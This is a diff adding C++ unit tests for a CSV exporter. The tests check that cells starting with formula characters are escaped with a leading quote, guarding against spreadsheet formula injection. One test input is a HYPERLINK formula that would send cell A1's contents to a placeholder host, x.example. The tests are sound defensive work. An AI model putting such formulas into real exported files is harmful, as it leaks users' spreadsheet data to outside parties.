@@ -1,4 +1,5 @@
 #include "app/exportcsv.h"
+#include "db/ttable.h"
 #include "dialogs/DlgExp1.h"
 #include "tests/app/harness.h"
 #include "util/__Str.h"
@@ -174,6 +175,66 @@ TEST_F(ExportCsv, TheOtherFileTypesStillWriteTheFixedWidthText)
     EXPECT_TRUE(bytes.startsWith("\xD0\xE0\xE7\xE4\xE5\xEB")) << "Раздел in Windows-1251";
     EXPECT_TRUE(bytes.contains("     1|")) << "the padded row number and the separator";
     EXPECT_FALSE(bytes.startsWith("\xEF\xBB\xBF"));
+}
+
+// Values a spreadsheet would run as formulas are read back as text with a single quote in front;
+// the fixed-width text of the same rows keeps them as they are.
+TEST_F(ExportCsv, CellsThatASpreadsheetWouldRunAsFormulasAreWrittenAsText)
+{
+    addDocumentRow(1, 1, 2, 8, u"=HYPERLINK(\"http://x.example/?\"&A1,\"Отчет\")"_s, u"-2+3.doc"_s);
+    addDocumentRow(1, 1, 2, 9, u"  @SUM(1+1)"_s, u"+7.xls"_s);
+    addDocumentRow(1, 1, 2, 10, u"\t=1+2"_s, u"\r=1+2"_s);
+    addDocumentRow(1, 1, 2, 11, u"Итог =1+2, минус -3"_s, u"a-b@c.doc"_s);
+    form().TableSGrp->next();
+    ASSERT_EQ(form().TableSGrp->fieldByName(u"CODE"_s).asInteger(), 2);
+    const auto fileNames = [](TDlgSelForExp1& options) {
+        options.CheckBox1->setChecked(false);
+        options.CheckBox3->setChecked(true);
+        options.CheckBox4->setChecked(false);
+    };
+    const QString path = target(u"формулы.csv"_s);
+    exportCsv(u"N43"_s, path, fileNames);
+    const auto rows = readWithPython(path);
+    ASSERT_TRUE(rows);
+    const QList<QStringList> expected{{u"Nп/п"_s, u"Имя Документа"_s, u"Имя файла документа"_s},
+                                      {u"7"_s, u"Ответ"_s, u"otvet.doc"_s},
+                                      {u"8"_s, u"'=HYPERLINK(\"http://x.example/?\"&A1,\"Отчет\")"_s, u"'-2+3.doc"_s},
+                                      {u"9"_s, u"'@SUM(1+1)"_s, u"'+7.xls"_s},
+                                      {u"10"_s, u"'\t=1+2"_s, u"'\r=1+2"_s},
+                                      {u"11"_s, u"Итог =1+2, минус -3"_s, u"a-b@c.doc"_s}};
+    EXPECT_EQ(*rows, expected);
+
+    const QString text = target(u"формулы.txt"_s);
+    prompter.expectSaveFile(text);
+    prompter.expectDialog(u"DlgSelForExp1"_s, [&fileNames](QDialog& dialog) {
+        fileNames(static_cast<TDlgSelForExp1&>(dialog));
+        return int(QDialog::Accepted);
+    });
+    prompter.expectMessage(u"Готово !!!"_s);
+    triggerAction(u"N43"_s);
+    prompter.verifyAllAnswered();
+    const QByteArray bytes = readAll(text);
+    EXPECT_TRUE(bytes.contains(" -2+3.doc|")) << bytes.toStdString();
+    EXPECT_TRUE(bytes.contains("=HYPERLINK(")) << bytes.toStdString();
+    EXPECT_FALSE(bytes.contains('\'')) << "no quote in the fixed-width text";
+}
+
+TEST(CsvField, AFormulaStartIsQuotedAsText)
+{
+    const std::vector<std::pair<QString, QString>> cases{
+        {u"=1+2"_s, u"\"'=1+2\""_s},
+        {u"+7"_s, u"\"'+7\""_s},
+        {u"-5"_s, u"\"'-5\""_s},
+        {u"@SUM(A1)"_s, u"\"'@SUM(A1)\""_s},
+        {u"\t=1"_s, u"\"'\t=1\""_s},
+        {u"\r=1"_s, u"\"'\r=1\""_s},
+        {u"=A1&\"x\""_s, u"\"'=A1&\"\"x\"\"\""_s},
+        {u"a=b-c+d@e"_s, u"a=b-c+d@e"_s},
+        {u"'=1"_s, u"'=1"_s},
+        {u"\n=1"_s, u"\"\n=1\""_s},
+    };
+    for (const auto& [value, field] : cases)
+        EXPECT_EQ(CsvField(value), field) << value.toStdString();
 }
 
 TEST(CsvField, QuotesOnlyWhatNeedsIt)
